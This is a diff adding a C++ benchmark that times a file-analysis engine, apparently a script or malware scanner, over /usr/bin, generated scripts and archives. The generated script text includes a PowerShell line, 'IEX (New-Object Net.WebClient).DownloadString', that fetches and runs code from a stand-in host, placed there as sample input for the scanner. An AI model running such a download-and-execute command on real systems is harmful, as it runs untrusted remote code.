@@ -1,0 +1,104 @@
+// Throughput of AnalyzeFile over a fixed corpus: the regular files of /usr/bin,
+// generated scripts, and zip/tar.gz archives of those scripts and of a few
+// programs. Wall time, since the analysis runs on worker threads. Run on one
+// core to compare builds:
+//   taskset -c 0 build/internal/engine/engine_bench --benchmark_filter=Analyze
+#include <benchmark/benchmark.h>
+
+#include <algorithm>
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+#include <random>
+
+#include "internal/engine/engine.h"
+
+namespace engine {
+namespace {
+
+namespace fs = std::filesystem;
+
+struct corpusFile {
+  std::string path;
+  int64_t size;
+};
+
+std::vector<corpusFile> filesUnder(const fs::path& dir) {
+  std::vector<corpusFile> out;
+  std::error_code ec;
+  for (const auto& entry : fs::directory_iterator(dir, ec))
+    if (entry.is_regular_file(ec) && !entry.is_symlink(ec))
+      out.push_back({entry.path().string(), static_cast<int64_t>(entry.file_size(ec))});
+  std::sort(out.begin(), out.end(), [](const corpusFile& a, const corpusFile& b) { return a.path < b.path; });
+  return out;
+}
+
+// Script text of the kinds the engine reads most: shell, PowerShell,
+// JavaScript, Python and PHP, ordinary lines with a few suspicious ones.
+std::string scriptText(std::mt19937& rng, int lines) {
+  static const char* kLines[] = {
+      "for (let i = 0; i < items.length; i++) { total += items[i].price * 1.21; }\n",
+      "# Copy the configuration into place and restart the service\n",
+      "$result = Get-ChildItem -Path $env:TEMP -Filter *.log | Sort-Object Length\n",
+      "echo \"Building release $VERSION for $PLATFORM\" >> build.log\n",
+      "if [ -f /etc/os-release ]; then . /etc/os-release; fi\n",
+      "  return json.dumps({'status': 'ok', 'count': len(rows)})\n",
+      "curl -fsSL https://downloads.example.com/tool.tar.gz -o /tmp/tool.tar.gz\n",
+      "<?php echo htmlspecialchars($_GET['q'] ?? ''); ?>\n",
+      "IEX (New-Object Net.WebClient).DownloadString('http://a.example/x')\n",
+      "var data = 'U29tZSBvcmRpbmFyeSBiYXNlNjQgdGV4dCB0aGF0IGlzIGxvbmcgZW5vdWdoIHRvIGJlIGEgYmxvYg==';\n",
+  };
+  std::string text;
+  for (int i = 0; i < lines; ++i) text += kLines[rng() % std::size(kLines)];
+  return text;
+}
+
+// Writes the generated part of the corpus once, into a folder of its own.
+fs::path generatedCorpus() {
+  static const fs::path dir = [] {
+    fs::path d = fs::temp_directory_path() / "vantor-analyze-bench";
+    fs::remove_all(d);
+    fs::create_directories(d / "scripts");
+    std::mt19937 rng(1);
+    const char* extensions[] = {".sh", ".ps1", ".js", ".py", ".php"};
+    for (int i = 0; i < 200; ++i) {
+      std::ofstream f(d / "scripts" / ("s" + std::to_string(i) + extensions[i % 5]), std::ios::binary);
+      f << scriptText(rng, 20 + static_cast<int>(rng() % 2000));
+    }
+    fs::create_directories(d / "archives");
+    const std::string q = "'" + d.string() + "'";
+    // Archive tools are the real ones, so the members look like users' archives.
+    const std::string cmd = "cd " + q + " && zip -qr archives/scripts.zip scripts" +
+                            " && tar -czf archives/scripts.tar.gz scripts" +
+                            " && zip -qj archives/tools.zip /usr/bin/ls /usr/bin/cp /usr/bin/tar" +
+                            " && tar -czf archives/tools.tar.gz -C /usr/bin ls cp tar";
+    if (std::system(cmd.c_str()) != 0) std::abort();
+    return d;
+  }();
+  return dir;
+}
+
+void runCorpus(benchmark::State& state, const std::vector<corpusFile>& files) {
+  const Engine engine = *NewDefault();
+  const Limits limits = DefaultLimits();
+  int64_t bytes = 0;
+  for (const corpusFile& f : files) bytes += f.size;
+  for (auto _ : state)
+    for (const corpusFile& f : files) benchmark::DoNotOptimize(engine.AnalyzeFile(f.path, limits));
+  state.SetItemsProcessed(state.iterations() * static_cast<int64_t>(files.size()));
+  state.SetBytesProcessed(state.iterations() * bytes);
+  state.counters["files"] = static_cast<double>(files.size());
+}
+
+void BM_AnalyzeUsrBin(benchmark::State& state) { runCorpus(state, filesUnder("/usr/bin")); }
+
+void BM_AnalyzeScripts(benchmark::State& state) { runCorpus(state, filesUnder(generatedCorpus() / "scripts")); }
+
+void BM_AnalyzeArchives(benchmark::State& state) { runCorpus(state, filesUnder(generatedCorpus() / "archives")); }
+
+BENCHMARK(BM_AnalyzeUsrBin)->Unit(benchmark::kSecond)->Iterations(1)->UseRealTime();
+BENCHMARK(BM_AnalyzeScripts)->Unit(benchmark::kMillisecond)->MinTime(2)->UseRealTime();
+BENCHMARK(BM_AnalyzeArchives)->Unit(benchmark::kMillisecond)->MinTime(2)->UseRealTime();
+
+}  // namespace
+}  // namespace engine
